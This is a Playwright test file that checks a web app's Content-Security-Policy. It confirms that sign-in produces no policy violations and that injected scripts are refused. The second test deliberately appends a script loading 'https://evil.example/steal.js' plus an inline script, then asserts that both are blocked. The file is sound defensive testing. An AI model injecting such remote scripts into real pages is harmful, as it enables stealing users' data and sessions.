/*
 * Checks that the app works under its Content-Security-Policy and that the policy really refuses
 * foreign scripts. Violations are gathered in an array on the page's window by an init script, so
 * the watcher has to be installed before the navigation it observes, and the function it returns
 * reads the array at the moment of the call.
 */
import type { Page } from '@playwright/test';
import { resetGateway } from './support/app';
import { expect, test } from './support/test';

/** Policy violations the page reports, collected from the moment it loads. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  // An init script runs in each new document before the page's own scripts, so violations during
  // loading are caught too; a navigation starts a new, empty array.
  await page.addInitScript(() => {
    const seen: string[] = [];
    Reflect.set(window, '__violations', seen);
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
  return () => page.evaluate(() => [...(Reflect.get(window, '__violations') as string[])]);
}

test.beforeEach(async ({ page }) => {
  await resetGateway(page);
});

test('the app signs in and shows its home page under its content policy, with no violation', async ({
  page,
  signIn,
}) => {
  const violations = await watchViolations(page);
  await signIn();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain("object-src 'none'");
  await expect(page.getByTestId('hot-news').getByRole('button')).toHaveCount(3);
  await expect(page.getByTestId('home-banners').locator('img').first()).toBeVisible();
  await page.getByTestId('hot-news').getByRole('button').first().click();
  await expect(page.locator('.html-view')).toContainText('装载机');
  expect(await violations()).toEqual([]);
});

test('an injected remote or inline script is refused', async ({ page }) => {
  const violations = await watchViolations(page);
  await page.goto('/');
  await expect(page.getByPlaceholder('账号')).toBeVisible();
  await page.evaluate(() => {
    const remote = document.createElement('script');
    remote.src = 'https://evil.example/steal.js';
    document.head.append(remote);
    const inline = document.createElement('script');
    inline.textContent = 'window.__injected = true';
    document.head.append(inline);
  });
  // Violation events arrive after the scripts are appended, hence the poll. An entry is directive,
  // space, blocked URI, so the inline script gives `script-src-elem inline`; other entries and any
  // order are accepted.
  await expect
    .poll(violations)
    .toEqual(
      expect.arrayContaining([
        expect.stringMatching(/^script-src-elem https:\/\/evil\.example/),
        'script-src-elem inline',
      ]),
    );
  expect(await page.evaluate(() => Reflect.get(window, '__injected'))).toBeUndefined();
});
